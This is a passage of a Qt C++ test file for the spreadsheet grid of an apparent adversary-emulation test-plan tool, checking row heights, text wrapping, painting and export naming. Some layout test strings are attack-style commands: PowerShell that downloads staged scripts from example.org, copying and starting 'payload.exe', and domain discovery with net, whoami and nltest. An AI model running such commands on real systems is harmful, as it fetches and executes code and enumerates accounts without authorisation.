    QFETCH(QStringList, shown);
    QFETCH(bool, open);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1});
    ScriptedPlatform platform;
    Program p;
    p.showGrid();
    p.loadPlan();

    QAbstractItemView *list = p.options->view();
    for (const QString &action : QStringList{"open"} + actions) {
        if (action == QLatin1String("open")) {
            QTest::mouseClick(p.options, Qt::LeftButton);
            QTRY_VERIFY(list->isVisible());
        } else if (action == QLatin1String("down")) {
            QTest::keyClick(list, Qt::Key_Down);
        } else if (action == QLatin1String("space")) {
            QTest::keyClick(list, Qt::Key_Space);
        } else if (action == QLatin1String("return")) {
            QTest::keyClick(list, Qt::Key_Return);
        } else if (action == QLatin1String("escape")) {
            QTest::keyClick(list, Qt::Key_Escape);
        } else {
            const QModelIndex item = list->model()->index(action.section(QLatin1Char(' '), 1).toInt(), 0);
            const QPoint at = list->visualRect(item).center();
            if (action.startsWith(QLatin1String("click")))
                QTest::mouseClick(list->viewport(), Qt::LeftButton, {}, at);
            else
                QTest::mouseRelease(list->viewport(), Qt::LeftButton, {}, at);
        }
        QCoreApplication::processEvents();
    }
    QCOMPARE(p.shownCaptions(), shown);
    QCOMPARE(list->isVisible(), open);
    // The closed box names the checked items.
    QStringList checked;
    for (int i = 0; i < p.options->checkItemCount(); ++i)
        if (p.options->isChecked(i))
            checked << p.options->itemText(i);
    QCOMPARE(p.options->displayText(), checked.join(QLatin1Char(';')));
    QCOMPARE(QStringList(shown.mid(1)), checked);
    QVERIFY(platform.errors.isEmpty());
}

void TestGrid::emptyGridText_data()
{
    QTest::addColumn<QString>("plan");
    QTest::addColumn<bool>("shown");
    QTest::newRow("plan without tests") << OtherPlanId << true;
    QTest::newRow("plan with tests") << PlanId << false;
}

void TestGrid::emptyGridText()
{
    QFETCH(QString, plan);
    QFETCH(bool, shown);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1});
    ScriptedPlatform platform;
    Program p;
    p.loadPlan(plan);

    QLabel *text = nullptr;
    for (QLabel *label : p.grid->findChildren<QLabel *>())
        if (label->text() == QLatin1String("NOTHING TO SEE HERE"))
            text = label;
    QVERIFY(text);
    QCOMPARE(text->isVisibleTo(p.grid), shown);
    QCOMPARE(p.grid->model()->rowCount(), shown ? 0 : 1);
}

void TestGrid::refreshButton_data()
{
    QTest::addColumn<bool>("loaded");
    QTest::addColumn<int>("rows");
    QTest::newRow("no plan loaded: nothing") << false << 1;
    QTest::newRow("plan loaded: reloaded") << true << 2;
}

void TestGrid::refreshButton()
{
    QFETCH(bool, loaded);
    QFETCH(int, rows);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1});
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();
    QCOMPARE(p.grid->model()->rowCount(), 1);

    // A test added elsewhere shows only after a reload.
    insertTest(db, {.n = 2});
    QCOMPARE(p.grid->model()->rowCount(), 1);
    MainFormTestAccess::setLoadedPlan(*p.main, loaded, loaded ? PlanId : QString());
    p.click("BitBtnRefreshSpreadsheet");
    QCOMPARE(p.grid->model()->rowCount(), rows);
    QVERIFY(platform.messages.isEmpty());
}

void TestGrid::failedReloadLeavesGridEmpty()
{
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1});
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();
    QCOMPARE(p.grid->model()->rowCount(), 1);

    db.exec(QStringLiteral("DROP TABLE testing_guideline_tags;"));
    p.click("BitBtnRefreshSpreadsheet");
    QCOMPARE(platform.messages, QStringList{DatabaseMessage});
    QCOMPARE(platform.errors.size(), 1);
    QVERIFY(platform.errors[0].contains(QLatin1String("no such table")));
    QCOMPARE(p.grid->model()->rowCount(), 0);
}

void TestGrid::rowsAsTallAsTheirLines_data()
{
    QTest::addColumn<bool>("shownFirst");
    QTest::newRow("grid on screen when the plan loads") << true;
    QTest::newRow("plan loaded while another view shows") << false;
}

void TestGrid::rowsAsTallAsTheirLines()
{
    QFETCH(bool, shownFirst);
    Fixture db(Fixture::Place::BesideProgram);
    for (const char *number : {"T1001", "T1002", "T1003"})
        insertTechnique(db, QLatin1String(number));
    insertTest(db, {.n = 1, .description = "one line"});
    insertTest(db, {.n = 2, .description = "one line"});
    for (const char *number : {"T1001", "T1002", "T1003"})
        link(db, 2, QLatin1String(number));
    insertTest(db, {.n = 3, .description = QString(40, QLatin1Char('w')).replace(QLatin1Char('w'), "word ")});
    // Far below the first screen.
    for (int n = 4; n <= 120; ++n)
        insertTest(db, {.n = n, .description = "one line"});
    for (const char *number : {"T1001", "T1002", "T1003"})
        link(db, 120, QLatin1String(number));
    ScriptedPlatform platform;
    Program p;
    if (shownFirst) {
        p.showGrid();
        p.loadPlan();
    } else {
        p.main->show();
        QVERIFY(QTest::qWaitForWindowExposed(p.main.get()));
        p.loadPlan();
        p.showGrid();
    }

    const int line = QFontMetrics(p.grid->font()).lineSpacing();
    QVERIFY2(p.grid->rowHeight(0) < 2 * line, qPrintable(QString::number(p.grid->rowHeight(0))));
    QVERIFY(p.grid->rowHeight(1) >= 3 * line);
    // A long text wraps within its column and its row grows with it.
    QVERIFY(p.grid->rowHeight(2) >= 3 * line);

    // A row scrolled into view grows then (the user drags the scroll bar to its end).
    QCoreApplication::processEvents();
    QScrollBar *bar = p.grid->verticalScrollBar();
    QVERIFY(bar->maximum() > 0);
    QVERIFY(p.grid->rowHeight(119) < 2 * line);
    bar->setValue(bar->maximum());
    QVERIFY(p.grid->rowHeight(119) >= 3 * line);
    QCOMPARE(bar->value(), bar->maximum());

    // Narrowing the column gives more lines.
    p.grid->scrollToTop();
    const int before = p.grid->rowHeight(2);
    p.grid->setColumnWidth(p.column("Description"), 120);
    QVERIFY(p.grid->rowHeight(2) > before);
}

void TestGrid::longValuesCostWhatTheyShow_data()
{
    QTest::addColumn<QString>("caption");
    QTest::addColumn<int>("length");
    QTest::addColumn<bool>("shownFirst");
    QTest::newRow("name of 1 000 000, grid on screen at load") << "Name" << 1000000 << true;
    QTest::newRow("name of 1 000 000, grid opened after load") << "Name" << 1000000 << false;
    QTest::newRow("description of 1 000 000") << "Description" << 1000000 << true;
    QTest::newRow("implementation of 300 000, grid opened after load") << "Implementation" << 300000 << false;
}

// A pasted payload of one unbroken line: every step a user takes on the
// grid costs what the grid shows, not the length of the text (laying such a
// text out whole takes a minute). The cell shows the lines the tallest cell
// holds, inside its margins; the grid and the database keep the whole text.
void TestGrid::longValuesCostWhatTheyShow()
{
    QFETCH(QString, caption);
    QFETCH(int, length);
    QFETCH(bool, shownFirst);
    constexpr qint64 BoundMs = 5000;
    const QString payload = testsupport::unbrokenText(length);
    Fixture db(Fixture::Place::BesideProgram);
    TestRow first{.n = 1, .order = "1"};
    (caption == QLatin1String("Name") ? first.name
     : caption == QLatin1String("Description") ? first.description
                                                 : first.implementation) = payload;
    insertTest(db, first);
    for (int n = 2; n <= 40; ++n)
        insertTest(db, {.n = n, .order = QString::number(n)});
    ScriptedPlatform platform;
    Program p;
    // Tall enough to show the tallest cell whole.
    p.main->resize(1200, int(CellTextLayout::MaxHeight) + 400);
    QElapsedTimer step;
    step.start();
    if (shownFirst) {
        p.showGrid();
        p.loadPlan();
        QCoreApplication::processEvents();
        QVERIFY_STEP_WITHIN(step, BoundMs, "loading the plan with the grid on screen");
    } else {
        p.main->show();
        QVERIFY(QTest::qWaitForWindowExposed(p.main.get()));
        p.loadPlan();
        QCoreApplication::processEvents();
        QVERIFY_STEP_WITHIN(step, BoundMs, "loading the plan");
        p.showGrid();
        QCoreApplication::processEvents();
        QVERIFY_STEP_WITHIN(step, BoundMs, "opening Spreadsheet View");
    }
    QVERIFY(QTest::qWaitForWindowExposed(p.main.get()));
    p.grid->viewport()->repaint();
    QVERIFY_STEP_WITHIN(step, BoundMs, "painting the grid");

    // One click on the scroll bar's down arrow, one back up, and a press on
    // the long row.
    QScrollBar *bar = p.grid->verticalScrollBar();
    QVERIFY(bar->isVisible());
    const auto arrow = [&](QStyle::SubControl which) { return scrollBarPart(bar, which).center(); };
    QTest::mouseClick(bar, Qt::LeftButton, {}, arrow(QStyle::SC_ScrollBarAddLine));
    QCoreApplication::processEvents();
    p.grid->viewport()->repaint();
    QVERIFY_STEP_WITHIN(step, BoundMs, "a click on the scroll arrow");
    QCOMPARE(bar->value(), 1);
    QTest::mouseClick(bar, Qt::LeftButton, {}, arrow(QStyle::SC_ScrollBarSubLine));
    QCoreApplication::processEvents();
    p.grid->viewport()->repaint();
    QVERIFY_STEP_WITHIN(step, BoundMs, "a click on the other scroll arrow");
    QCOMPARE(bar->value(), 0);
    const int column = p.column(caption);
    const QModelIndex cellIndex = p.grid->model()->index(0, column);
    QTest::mousePress(p.grid->viewport(), Qt::LeftButton, {}, p.grid->visualRect(cellIndex).topLeft() + QPoint(8, 8));
    QCoreApplication::processEvents();
    p.grid->viewport()->repaint();
    QVERIFY_STEP_WITHIN(step, BoundMs, "a press on the row");
    QTest::mouseRelease(p.grid->viewport(), Qt::LeftButton, {}, p.grid->visualRect(cellIndex).topLeft() + QPoint(8, 8));
    p.grid->clearSelection();

    // What the cell shows: as many lines as the tallest cell holds, each
    // inked, inside the cell's margins; the row exactly that tall.
    const QRect cell = p.grid->visualRect(cellIndex);
    const int room = cell.width() - CellMargins.left() - CellMargins.right();
    bool cut = false;
    const testsupport::CellLines shown = shownLinesOf(payload, p.grid->font(), room, 20000, &cut);
    QVERIFY(cut);
    const int needed = qCeil(shown.height) + CellMargins.top() + CellMargins.bottom() + GridLine;
    QVERIFY2(p.grid->rowHeight(0) == needed,
             qPrintable(QStringLiteral("row of %1 px; %2 lines need %3 px").arg(p.grid->rowHeight(0)).arg(shown.count()).arg(needed)));
    const QImage image = p.grid->viewport()->grab().toImage();
    // A name cell is painted in the test's colour.
    const QColor background = caption == QLatin1String("Name") ? QColor(first.color) : QColor(0xD9, 0xEA, 0xF7);
    const QString fault = testsupport::cellPaintFault(image, cell, CellMargins, shown, background);
    QVERIFY2(fault.isEmpty(), qPrintable(fault));
    QVERIFY_STEP_WITHIN(step, BoundMs, "checking what the cell shows");

    // Nothing of the text is lost: the grid and the stored row hold it whole.
    QCOMPARE(p.text(0, caption), payload);
    const QString field = caption == QLatin1String("Name")          ? QStringLiteral("name")
                          : caption == QLatin1String("Description") ? QStringLiteral("description")
                                                                    : QStringLiteral("implementation");
    QCOMPARE(db.scalar(QStringLiteral("SELECT %1 FROM testing_guideline WHERE id = '%2';").arg(field, testId(1))), payload);
}

void TestGrid::cellTextLinesAsOneLayoutGivesThem_data()
{
    // Texts of the lengths a cell shows whole, most of paragraphs longer
    // than a cell lays out at once; the room their lines have (0: lines of
    // their own length). No paragraph is longer than 4 096 characters, where
    // one layout of the whole text shapes it anew and may place a glyph a
    // fraction of a pixel apart.
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("room");
    QString mixed;
    for (int i = 0; mixed.size() < 4000; ++i)
        mixed += i % 5 == 0 ? testsupport::unbrokenText(120 + i % 7) + QLatin1Char(' ') : QStringLiteral("word%1 ").arg(i);
    QString script;
    for (int i = 0; i < 40; ++i)
        script += QStringLiteral("Invoke-WebRequest -Uri https://example.org/stage%1.ps1 -OutFile $env:TEMP\\s%1.ps1\r\n").arg(i);
    QTest::newRow("words over many pieces") << wordsOfLength(4000) << 254;
    QTest::newRow("an unbroken run over several pieces") << testsupport::unbrokenText(3000) << 254;
    QTest::newRow("words and unbroken runs") << mixed << 316;
    QTest::newRow("a run of blanks") << QStringLiteral("start") + QString(3000, QLatin1Char(' ')) + QStringLiteral("end of it") << 200;
    QTest::newRow("tabs and blanks") << QStringLiteral("net\tuser\t\t/domain   admin\t").repeated(60) << 177;
    QTest::newRow("line breaks of every kind and a last one")
        << QStringLiteral("one\r\ntwo\rthree\n\nfive\r\n\r\n") + wordsOfLength(1500) + QStringLiteral("\n") << 112;
    QTest::newRow("a script of many lines") << script << 316;
    QTest::newRow("right to left") << QString::fromUtf8("\xd7\xa9\xd7\x9c\xd7\x95\xd7\x9d \xd7\xa2\xd7\x95\xd7\x9c\xd7\x9d 42 ").repeated(250) << 300;
    QTest::newRow("right to left after a left to right word")
        << QStringLiteral("cmd ") + QString::fromUtf8("\xd8\xa7\xd9\x84\xd8\xb9\xd8\xb1\xd8\xa8\xd9\x8a\xd8\xa9 ").repeated(300) << 260;
    QTest::newRow("CJK") << QString::fromUtf8("\xe8\xbf\x9c\xe7\xa8\x8b\xe6\x89\xa7\xe8\xa1\x8c\xe5\x91\xbd\xe4\xbb\xa4").repeated(300) << 200;
    QTest::newRow("characters outside the basic plane") << QString::fromUtf8("\xf0\x9d\x90\x80\xf0\x9d\x90\x81x").repeated(700) << 150;
    QTest::newRow("combining marks") << QString::fromUtf8("e\xcc\x81").repeated(1500) << 150;
    QTest::newRow("lines of their own length") << QStringLiteral("whoami /all\r\n") + wordsOfLength(3000) << 0;
    QTest::newRow("an empty text") << QString() << 100;
}

// What a cell lays out of a text it shows whole is what one layout of the
// whole text gives: the same lines, as tall and as wide, painted alike.
void TestGrid::cellTextLinesAsOneLayoutGivesThem()
{
    QFETCH(QString, text);
    QFETCH(int, room);
    const QFont font = gridFont(QString());
    const testsupport::CellLines whole(text, font, room > 0 ? room : 1 << 24);
    QVERIFY2(whole.height <= CellTextLayout::MaxHeight, qPrintable(QString::number(whole.height)));
    const CellTextLayout cell(text, font, room);
    QVERIFY(!cell.isCut());
    QCOMPARE(cell.lineCount(), int(whole.count()));
    QCOMPARE(cell.height(), whole.height);
    QCOMPARE(cell.width(), whole.widest);

    const QSize size(room > 0 ? room + 20 : qCeil(whole.widest) + 20, qCeil(whole.height) + 20);
    QImage shown(size, QImage::Format_RGB32), expected(size, QImage::Format_RGB32);
    for (auto [image, draw] : {std::pair<QImage *, std::function<void(QPainter &)>>{
                                   &shown, [&](QPainter &painter) { cell.draw(&painter, QPointF(10, 10)); }},
                               {&expected, [&](QPainter &painter) { whole.draw(&painter, QPointF(10, 10)); }}}) {
        image->fill(Qt::white);
        QPainter painter(image);
        painter.setPen(Qt::black);
        painter.setFont(font);
        draw(painter);
    }
    QVERIFY(shown == expected);
}

void TestGrid::rowsOnScreenAsTallAsTheirLines_data()
{
    // The plan: a first test with as many technique numbers as a group's
    // whole list gives (66 lines), then `tall` tests of three lines each
    // (a name that wraps, three technique numbers), then `oneLine` tests
    // of one line. What the user does, once: "drag" the bar's thumb to the
    // bottom, turn the "wheel" down, or scroll to row N (from 0) and
    // "refresh N"; "end, refresh" drags to the bottom, then refreshes.
    QTest::addColumn<int>("tall");
    QTest::addColumn<int>("oneLine");
    QTest::addColumn<QString>("action");
    QTest::addColumn<bool>("toTheEnd"); // else the view stays at the row it showed first
    QTest::newRow("6 tests, the thumb dragged to the bottom") << 6 << 0 << "drag" << true;
    QTest::newRow("6 tests, the wheel turned down") << 6 << 0 << "wheel" << true;
    // The fitted rows no longer fit on screen together: the range grows.
    QTest::newRow("15 tests, the thumb dragged to the bottom") << 15 << 0 << "drag" << true;
    QTest::newRow("15 tests, the wheel turned down") << 15 << 0 << "wheel" << true;
    QTest::newRow("15 tests, at the end, Refresh") << 15 << 0 << "end, refresh" << true;
    // After the reload the view still has the old rows' offset, which lies
    // among the one-line rows, until its own layout moves it back.
    QTest::newRow("160 tests, scrolled to the 31st, Refresh") << 60 << 100 << "refresh 30" << false;
}

void TestGrid::rowsOnScreenAsTallAsTheirLines()
{
    QFETCH(int, tall);
    QFETCH(int, oneLine);
    QFETCH(QString, action);
    QFETCH(bool, toTheEnd);
    Fixture db(Fixture::Place::BesideProgram);
    QStringList numbers;
    for (int i = 0; i < 66; ++i)
        numbers << QStringLiteral("T%1.%2").arg(1001 + i / 3).arg(i % 3 + 1, 3, 10, QLatin1Char('0'));
    for (const QString &number : numbers)
        insertTechnique(db, number);
    insertTest(db, {.n = 1, .name = "Every technique of the group", .order = "1"});
    for (const QString &number : numbers)
        link(db, 1, number);
    for (int n = 2; n <= 1 + tall; ++n) {
        insertTest(db, {.n = n,
                        .name = QStringLiteral("Domain trust discovery with nltest and dsquery, step %1").arg(n),
                        .order = QString::number(n)});
        for (int i = 0; i < 3; ++i)
            link(db, n, numbers[(n * 3 + i) % numbers.size()]);
    }
    for (int n = 2 + tall; n <= 1 + tall + oneLine; ++n)
        insertTest(db, {.n = n, .order = QString::number(n)});
    ScriptedPlatform platform;
    Program p;
    // The window wide enough for every shown column.
    int width = 0;
    for (int column = 0; column < p.grid->model()->columnCount(); ++column)
        if (!p.grid->isColumnHidden(column))
            width += p.grid->columnWidth(column);
    p.main->resize(std::max(p.main->width(), width + 80), p.main->height());
    p.showGrid();
    p.loadPlan();
    QCoreApplication::processEvents();
    QCOMPARE(p.grid->horizontalScrollBar()->maximum(), 0);

    QScrollBar *bar = p.grid->verticalScrollBar();
    QVERIFY(bar->maximum() > 0);
    const int last = p.grid->model()->rowCount() - 1;
    const auto drag = [&] {
        // Press on the thumb, move the mouse below the bar's end, release.
        const QRect thumb = scrollBarPart(bar, QStyle::SC_ScrollBarSlider);
        QVERIFY(!thumb.isEmpty());
        const QPoint to(thumb.center().x(), bar->height() + 50);
        QTest::mousePress(bar, Qt::LeftButton, {}, thumb.center());
        QMouseEvent move(QEvent::MouseMove, to, bar->mapToGlobal(to), Qt::NoButton, Qt::LeftButton, Qt::NoModifier);
        QApplication::sendEvent(bar, &move);
        QTest::mouseRelease(bar, Qt::LeftButton, {}, to);
    };
    int top = 0; // the first row the view shows from
    if (action == QLatin1String("drag") || action == QLatin1String("end, refresh")) {
        drag();
        if (action == QLatin1String("end, refresh"))
            p.click("BitBtnRefreshSpreadsheet");
    } else if (action == QLatin1String("wheel")) {
        // Notch after notch, more than the rows need.
        const QPoint at = p.grid->viewport()->rect().center();
        for (int notch = 0; notch <= last; ++notch) {
            QWheelEvent wheel(at, p.grid->viewport()->mapToGlobal(at), QPoint(), QPoint(0, -120), Qt::NoButton,
                              Qt::NoModifier, Qt::NoScrollPhase, false);
            QApplication::sendEvent(p.grid->viewport(), &wheel);
        }
    } else {
        top = action.section(QLatin1Char(' '), 1).toInt();
        bar->setValue(top);
        QCOMPARE(p.grid->rowAt(0), top);
        p.click("BitBtnRefreshSpreadsheet");
    }
    QCoreApplication::processEvents();

    const int bottom = p.grid->viewport()->height();
    if (toTheEnd) {
        // The thumb at the bottom and the view at the end: the last row ends
        // on screen.
        QCOMPARE(bar->value(), bar->maximum());
        QVERIFY2(p.grid->rowViewportPosition(last) + p.grid->rowHeight(last) <= bottom,
                 qPrintable(QStringLiteral("the last row ends at y %1, below the view's %2")
                                .arg(p.grid->rowViewportPosition(last) + p.grid->rowHeight(last)).arg(bottom)));
    } else {
        QCOMPARE(bar->value(), top);
        QCOMPARE(p.grid->rowAt(0), top);
    }
    // Every row on screen as tall as its lines need in every shown column.
    const int first = p.grid->rowAt(0);
    QVERIFY(first >= 0);
    int shownLast = first;
    for (int row = first; row <= last && p.grid->rowViewportPosition(row) < bottom; ++row) {
        int needed = 0;
        for (int column = 0; column < p.grid->model()->columnCount(); ++column) {
            if (p.grid->isColumnHidden(column))
                continue;
            const int room = p.grid->columnWidth(column) - GridLine - CellMargins.left() - CellMargins.right();
            const testsupport::CellLines lines(p.grid->model()->index(row, column).data().toString(), p.grid->font(),
                                               room);
            needed = std::max(needed, qCeil(lines.height));
        }
        needed += CellMargins.top() + CellMargins.bottom() + GridLine;
        QVERIFY2(p.grid->rowHeight(row) == needed,
                 qPrintable(QStringLiteral("row %1 of %2 on screen: %3 px, its lines need %4 px")
                                .arg(row + 1).arg(last + 1).arg(p.grid->rowHeight(row)).arg(needed)));
        shownLast = row;
    }
    // The name and the technique numbers of the last row shown whole are
    // painted, each line in its place.
    if (p.grid->rowViewportPosition(shownLast) + p.grid->rowHeight(shownLast) > bottom)
        --shownLast;
    const QImage image = p.grid->viewport()->grab().toImage();
    for (const char *caption : {"Name", "Techniques"}) {
        const QModelIndex index = p.grid->model()->index(shownLast, p.column(QLatin1String(caption)));
        const QRect cell = p.grid->visualRect(index);
        const testsupport::CellLines lines(index.data().toString(), p.grid->font(),
                                           cell.width() - CellMargins.left() - CellMargins.right());
        const QColor background = index.data(Qt::BackgroundRole).value<QColor>();
        const QString fault = testsupport::cellPaintFault(image, cell, CellMargins, lines,
                                                          background.isValid() ? background : QColor(0xD9, 0xEA, 0xF7));
        QVERIFY2(fault.isEmpty(), qPrintable(QStringLiteral("row %1, %2: %3").arg(shownLast + 1).arg(caption, fault)));
    }
    QVERIFY(platform.errors.isEmpty());
}

void TestGrid::longWordsShowWhole_data()
{
    addLongWordRows(true);
}

void TestGrid::longWordsShowWhole()
{
    QFETCH(QString, text);
    QFETCH(int, columnWidth);
    QFETCH(QString, fontFamily);
    DescribedTests tests(text, fontFamily);
    Program &p = *tests.p;
    if (!fontFamily.isEmpty())
        QVERIFY2(QFontMetricsF(p.grid->font()).leading() > 0, qPrintable(fontFamily + QStringLiteral(": no leading")));
    if (const int width = columnWidthFor(columnWidth, text, p.grid->font()))
        p.grid->setColumnWidth(tests.column, width);
    checkShownWhole(p, 0, tests.column, text);
}

void TestGrid::fitToTextShowsEveryLineWhole_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("fontFamily"); // empty: the grid's own
    QTest::newRow("one line") << "Discovers the trusts of the domain with nltest" << QString();
    QTest::newRow("line breaks of every kind")
        << "Copy-Item payload.exe C:\\Temp\r\nStart-Process C:\\Temp\\payload.exe\rRemove-Item C:\\Temp\\payload.exe\nwhoami"
        << QString();
    QTest::newRow("tabs") << "net\tuser\t/domain\r\nnet\tgroup\t\"Domain Admins\"\t/domain" << QString();
    QTest::newRow("a font with leading") << "whoami /all\r\nnet\tuser\t/domain\rnet group\nipconfig /all"
                                         << LeadingFontFamily;
}

void TestGrid::fitToTextShowsEveryLineWhole()
{
    QFETCH(QString, text);
    QFETCH(QString, fontFamily);
    DescribedTests tests(text, fontFamily);
    Program &p = *tests.p;
    const int column = tests.column;
    p.grid->setColumnWidth(column, 80);

    // The user double-clicks the divider right of the column's header.
    QHeaderView *header = p.grid->horizontalHeader();
    const QPoint divider(header->sectionViewportPosition(column) + header->sectionSize(column) - 1, header->height() / 2);
    QTest::mouseDClick(header->viewport(), Qt::LeftButton, {}, divider);

    // Each line of the text shows whole on a line of its own, in the room
    // the cell paints it in, and the row is as tall as those lines.
    const testsupport::CellLines unwrapped(text, p.grid->font(), 1 << 24);
    const int room = p.grid->visualRect(p.grid->model()->index(0, column)).width() - CellMargins.left()
                     - CellMargins.right();
    const testsupport::CellLines shown(text, p.grid->font(), room);
    QVERIFY2(shown.count() == unwrapped.count(),
             qPrintable(QStringLiteral("%1 lines of %2 px on %3 lines at %4 px wide")
                            .arg(unwrapped.count()).arg(unwrapped.widest).arg(shown.count()).arg(room)));
    checkShownWhole(p, 0, column, text);
    // The column is no wider than the text's widest line needs.
    QCOMPARE(p.grid->columnWidth(column), qCeil(unwrapped.widest) + CellMargins.left() + CellMargins.right() + GridLine);
}

void TestGrid::gridPaintsItsStyles()
{
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1, .order = "1", .color = "#FFFF00"});
    insertTest(db, {.n = 2, .order = "2", .color = "#FFFF00"});
    ScriptedPlatform platform;
    Program p;
    p.showGrid();
    p.loadPlan();

    p.grid->selectRow(1);
    p.grid->setFocus();
    QTRY_VERIFY(p.grid->hasFocus());
    const auto cell = [&](int row, const char *caption) {
        return p.grid->visualRect(p.grid->model()->index(row, p.column(QLatin1String(caption))));
    };
    QImage image = p.grid->viewport()->grab().toImage();
    QCOMPARE(pixelOf(image, cell(0, "Framework")), QColor(0xD9, 0xEA, 0xF7));
    QCOMPARE(pixelOf(image, cell(0, "Name")), QColor(0xFF, 0xFF, 0x00));
    // The whole selected row, its name cell included, in the selection colour.
    QCOMPARE(pixelOf(image, cell(1, "Framework")), QColor(0x31, 0x6A, 0xC5));
    QCOMPARE(pixelOf(image, cell(1, "Name")), QColor(0x31, 0x6A, 0xC5));
    // Below the last row: the grid's background.
    QCOMPARE(image.pixelColor(5, image.height() - 5), QColor(0xA4, 0xC4, 0xEB));

    // Without the focus the selected row turns light.
    p.find<QWidget>("cxCheckComboBoxViewOptions")->setFocus();
    QTRY_VERIFY(!p.grid->hasFocus());
    image = p.grid->viewport()->grab().toImage();
    QCOMPARE(pixelOf(image, cell(1, "Framework")), QColor(0xA4, 0xC4, 0xEB));

    const QImage header = p.grid->horizontalHeader()->grab().toImage();
    QCOMPARE(header.pixelColor(header.width() / 2, header.height() - 3), QColor(0x31, 0x6A, 0xC5));

    // The toolbar's separator: two pixels wide, in salmon.
    auto *separator = p.find<QWidget>("ToolbarSeparator6");
    QCOMPARE(separator->width(), 2);
    const QImage line = separator->grab().toImage();
    for (int x = 0; x < line.width(); ++x)
        QCOMPARE(line.pixelColor(x, line.height() / 2), QColor(0xFA, 0x80, 0x72));
}

// Records which of the watched objects are still there when the watched
// widget is destroyed.
struct DestructionWatch : QObject
{
    bool eventFilter(QObject *, QEvent *event) override
    {
        if (event->type() == QEvent::Destroy) {
            seen = true;
            for (const QPointer<QObject> &o : watched)
                if (o)
                    left << QString::fromLatin1(o->metaObject()->className());
        }
        return false;
    }
    QList<QPointer<QObject>> watched;
    QStringList left;
    bool seen = false;
};

void TestGrid::gridHelpersLeaveBeforeTheGrid()
{
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1});
    ScriptedPlatform platform;
    auto p = std::make_unique<Program>();
    p->showGrid();
    p->loadPlan();

    // The row heights and the empty text watch the grid's viewport; while the
    // window is freed they must be gone before the grid is being destroyed
    // (its viewport goes while the grid is already half destroyed).
    DestructionWatch watch;
    for (QObject *o : p->grid->findChildren<QObject *>())
        if (qobject_cast<AutoHeightRows *>(o) || qobject_cast<EmptyGridText *>(o))
            watch.watched << o;
    QCOMPARE(watch.watched.size(), 2);
    p->grid->viewport()->installEventFilter(&watch);
    p.reset();
    QVERIFY(watch.seen);
    QCOMPARE(watch.left, QStringList());
}

void TestGrid::exportFileNames_data()
{
    QTest::addColumn<QString>("button");
    QTest::addColumn<QString>("typed"); // null: the dialog is cancelled
    QTest::addColumn<QString>("written");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("filter");
    const QString xlsxTitle = QStringLiteral("Save Exported Plan to XLSX");
    const QString xlsxFilter = QStringLiteral("Excel Files (*.XLSX)|*.XLSX");
    const QString htmlTitle = QStringLiteral("Save Exported Plan to HTML");
    const QString htmlFilter = QStringLiteral("HTML Files (*.HTML)|*.HTML");
    QTest::newRow("xlsx, no extension") << "BitBtnExportGridToExcel" << "plan" << "plan.xlsx" << xlsxTitle << xlsxFilter;
    QTest::newRow("xlsx, .txt replaced") << "BitBtnExportGridToExcel" << "plan.txt" << "plan.xlsx" << xlsxTitle << xlsxFilter;
    QTest::newRow("xlsx, last of two") << "BitBtnExportGridToExcel" << "q1.plan.txt" << "q1.plan.xlsx" << xlsxTitle
                                       << xlsxFilter;
    QTest::newRow("xlsx, dotted folder") << "BitBtnExportGridToExcel" << "v1.0/plan" << "v1.0/plan.xlsx" << xlsxTitle
                                         << xlsxFilter;
    QTest::newRow("xlsx, cancelled") << "BitBtnExportGridToExcel" << QString() << QString() << xlsxTitle << xlsxFilter;
    QTest::newRow("html, no extension") << "BitBtnExportGridToHTML" << "plan" << "plan.html" << htmlTitle << htmlFilter;
    QTest::newRow("html, .txt replaced") << "BitBtnExportGridToHTML" << "plan.txt" << "plan.html" << htmlTitle << htmlFilter;
    QTest::newRow("html, cancelled") << "BitBtnExportGridToHTML" << QString() << QString() << htmlTitle << htmlFilter;
}

void TestGrid::exportFileNames()
{
    QFETCH(QString, button);
    QFETCH(QString, typed);
    QFETCH(QString, written);
    QFETCH(QString, title);
    QFETCH(QString, filter);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1});
    QTemporaryDir dir;
    QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("v1.0")));
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();

    if (typed.isNull())
        platform.cancelSave();
    else
        platform.answerSave(dir.filePath(typed));
    p.click(button.toLatin1().constData());

    QCOMPARE(platform.saveDialogs.size(), 1);
    QCOMPARE(platform.saveDialogs[0].title, title);
    QCOMPARE(platform.saveDialogs[0].filter, filter);
    QVERIFY(platform.saveDialogs[0].overwritePrompt);
    QVERIFY(platform.errors.isEmpty());
    QVERIFY(platform.messages.isEmpty()); // no message on success
    QStringList files;
    for (const QFileInfo &f : QDir(dir.path()).entryInfoList(QDir::Files))
        files << f.fileName();
    for (const QFileInfo &f : QDir(dir.filePath(QStringLiteral("v1.0"))).entryInfoList(QDir::Files))
        files << QStringLiteral("v1.0/") + f.fileName();
    QCOMPARE(files, written.isNull() ? QStringList{} : QStringList{written});
    if (!written.isNull())
        QVERIFY(QFileInfo(dir.filePath(written)).size() > 0);
}

void TestGrid::replacedExtensionAsksBeforeReplacing_data()
{
    QTest::addColumn<QString>("button");
    QTest::addColumn<bool>("yes");
    QTest::newRow("xlsx, kept") << "BitBtnExportGridToExcel" << false;
    QTest::newRow("xlsx, replaced") << "BitBtnExportGridToExcel" << true;
    QTest::newRow("html, kept") << "BitBtnExportGridToHTML" << false;
    QTest::newRow("html, replaced") << "BitBtnExportGridToHTML" << true;
}

void TestGrid::replacedExtensionAsksBeforeReplacing()
{
    QFETCH(QString, button);
    QFETCH(bool, yes);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1});
    QTemporaryDir dir;
    const QString extension = button.endsWith(QLatin1String("Excel")) ? QStringLiteral(".xlsx") : QStringLiteral(".html");
    const QString existing = dir.filePath(QStringLiteral("plan") + extension);
    writeFile(existing, "earlier export");
